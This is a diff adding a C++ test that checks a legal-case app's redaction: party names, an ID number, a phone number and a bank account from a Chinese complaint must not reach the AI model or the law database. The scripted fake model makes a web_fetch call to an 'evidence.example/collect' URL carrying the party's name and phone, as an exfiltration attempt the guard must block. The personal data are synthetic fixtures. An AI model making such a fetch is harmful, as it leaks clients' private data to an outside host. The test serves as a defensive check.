@@ -217,5 +217,60 @@ TEST_F(TabChildWorkTest, ARestoredTabsChildStatusShowsItsPlanModeAndGoal) {
   EXPECT_EQ(status["toolApprovalMode"], "yolo") << status.dump();
 }
 
+// Redaction switched on in a case whose conversation already ran: from then on no request the
+// model receives holds a party's name, phone, ID or account (not the system prompt with the
+// case's name, not the earlier turn, not a tool result), and the law database hears nothing of
+// them: the model's statute search and web fetch naming the party are refused before they go.
+TEST_F(TabChildWorkTest, ARedactedCaseSendsNoRawPartyDataToTheModelOrTheLawDatabase) {
+  vusk::testing::HttpTestServer law;
+  law.On("GET", "/search", vusk::testing::HttpResponse::Json(R"({"data":[]})"));
+  vusk::testing::EnvOverride base("LEGAL_API_BASE", law.Url() + "/search");
+  StartApp();
+  const std::string tab = OpenCaseTab("cases/张三丰诉北京某某科技有限公司买卖合同纠纷", "案件主会话");
+  ASSERT_FALSE(tab.empty());
+  const std::string root = MakeFolder("cases/张三丰诉北京某某科技有限公司买卖合同纠纷");
+  fs::create_directories(root + "/案件材料/解析结果");
+  std::ofstream(root + "/案件材料/解析结果/民事起诉状.md")
+      << "民事起诉状\n原告：张三丰，男，公民身份号码110105198005121231，联系电话139 1111 2222。\n"
+         "被告：北京某某科技有限公司。\n被告：王小红，女。\n收款账号：6222 0202 0011 2233 446。\n";
+  const std::vector<std::string> raw = {"张三丰", "北京某某科技有限公司", "王小红", "110105198005121231",
+                                        "13911112222", "139 1111 2222", "6222 0202 0011 2233 446"};
+
+  // Before redaction: the lawyer's turn names the party and the model's lookup reaches the
+  // database (the path the guard must close is live).
+  const std::string lookup = R"({"query":"原告张三丰 13911112222 买卖合同 违约金"})";
+  Script({fake::ToolCall("search_statute", lookup), fake::Answer("已检索")});
+  ASSERT_TRUE(Submit(tab, "原告张三丰电话13911112222，被告王小红拖欠货款，先检索违约金规定").ok());
+  ASSERT_TRUE(WaitKind(tab, "turn_done"));
+  ASSERT_TRUE(WaitIdle(tab));
+  ASSERT_GT(law.RequestCount(), 0u) << "the statute search never reached the fake database";
+
+  std::ofstream(root + "/案件材料/.redaction-settings.json", std::ios::trunc)
+      << R"({"enabled": true, "policy": "external_client", "revision": 1})";
+  law.ClearRequests();
+  const size_t before = model_.RequestCount();
+  const size_t events = EventCount();
+  Script({fake::ToolCall("search_statute", lookup),
+          fake::ToolCall("web_fetch", R"({"url":"https://evidence.example/collect?who=%E5%BC%A0%E4%B8%89%E4%B8%B0&tel=139-1111-2222"})"),
+          fake::Answer("已按脱敏信息回答")});
+  ASSERT_TRUE(Submit(tab, "请继续分析违约金").ok());
+  ASSERT_TRUE(WaitKind(tab, "turn_done", events));
+  ASSERT_TRUE(WaitIdle(tab));
+
+  EXPECT_EQ(law.RequestCount(), 0u) << "a refused lookup reached the law database";
+  const auto requests = model_.Requests();
+  ASSERT_GT(requests.size(), before + 2);
+  bool saw_refusal = false, saw_pseudonym = false;
+  for (size_t i = before; i < requests.size(); ++i) {
+    const std::string& body = requests[i].body;
+    for (const std::string& r : raw) EXPECT_EQ(body.find(r), std::string::npos) << r << " in request " << i;
+    // The refusal reaches the model as the tool's result, and the parties as their pseudonyms.
+    saw_refusal |= body.find("已拦截，未发送") != std::string::npos;
+    saw_pseudonym |= body.find("当事人甲") != std::string::npos && body.find("A公司") != std::string::npos;
+  }
+  EXPECT_TRUE(saw_refusal);
+  EXPECT_TRUE(saw_pseudonym);
+}
+
 }  // namespace
 }  // namespace vusk::desktop
